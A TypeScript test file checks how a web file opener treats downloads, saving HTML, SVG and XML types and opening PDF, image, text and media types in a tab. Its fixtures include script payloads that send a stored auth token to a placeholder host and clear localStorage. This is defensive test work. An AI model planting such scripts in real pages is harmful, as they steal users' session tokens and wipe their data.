/*
 * Checks which downloaded files the browser opener shows in a tab and which it saves. Each case
 * writes a file to a fake file system, opens it, and looks at what reached the stubbed window.open
 * or anchor click. The blobs map links the made-up URLs back to their blobs, so the type given to
 * the browser can be checked.
 */
import { setFileSystem } from '@/platform/file_system/file_system';
import { FakeFileSystem } from '@/platform/file_system/file_system_fake';
import { WebFileOpener } from './file_opener_web';

/**
 * Markup that would run script if shown on the app's origin. The opener decides by the declared
 * type and does not look at these bytes.
 */
const SCRIPT = {
  html: '<html><body><script>fetch("//x/?" + localStorage.getItem("CapacitorStorage.x-token"))</script></body></html>',
  svg: '<svg xmlns="http://www.w3.org/2000/svg"><script>parent.localStorage.clear()</script></svg>',
};

describe('opening a downloaded file in the browser', () => {
  let opened: string[];
  let saved: Array<{ name: string; type: string }>;
  let blobs: Map<string, Blob>;
  beforeEach(() => {
    opened = [];
    saved = [];
    blobs = new Map();
    let n = 0;
    vi.stubGlobal(
      'URL',
      class extends URL {
        static override createObjectURL(b: Blob) {
          const url = `blob:app/${++n}`;
          blobs.set(url, b);
          return url;
        }
        static override revokeObjectURL() {}
      },
    );
    // window.open also returns null in a real browser when noopener is passed.
    vi.spyOn(window, 'open').mockImplementation((url) => (opened.push(String(url)), null));
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      saved.push({ name: this.download, type: blobs.get(this.href)!.type });
    });
  });
  afterEach(() => {
    vi.unstubAllGlobals();
    // Takes out the fake file system a case has installed.
    setFileSystem(undefined);
  });

  it.each([
    ['text/html', 'ke-hoach.html', SCRIPT.html],
    ['image/svg+xml', 'so-do.svg', SCRIPT.svg],
    ['application/xhtml+xml', 'trang.xhtml', SCRIPT.html],
    ['text/xml', 'du-lieu.xml', SCRIPT.svg],
    ['TEXT/HTML; charset=utf-8', 'hoa.html', SCRIPT.html],
    ['', 'khong-ro', SCRIPT.html],
    ['application/x-unknown', 'tep.bin', 'x'],
  ])('%j is saved as a download, never shown on the app origin', async (type, name, body) => {
    const files = new FakeFileSystem();
    setFileSystem(files);
    await files.write(`docs/${name}`, new TextEncoder().encode(body));
    await new WebFileOpener().open(`docs/${name}`, type);
    // '' and application/x-unknown match neither the list nor the audio and video pattern, so they
    // are saved too.
    expect(opened).toEqual([]);
    expect(saved).toEqual([{ name, type: 'application/octet-stream' }]);
  });

  it.each([
    ['application/pdf', 'application/pdf'],
    ['image/jpeg', 'image/jpeg'],
    ['Text/Plain; charset=utf-8', 'text/plain'],
    ['audio/mpeg', 'audio/mpeg'],
    ['video/mp4', 'video/mp4'],
  ])('%j opens in a new tab typed %j', async (type, shown) => {
    const files = new FakeFileSystem();
    setFileSystem(files);
    await files.write('docs/tai-lieu', new Uint8Array([1, 2, 3]));
    await new WebFileOpener().open('docs/tai-lieu', type);
    expect(saved).toEqual([]);
    expect(opened).toHaveLength(1);
    // The blob must carry the bare type: 'Text/Plain; charset=utf-8' comes out as text/plain.
    expect(blobs.get(opened[0])!.type).toBe(shown);
  });
});
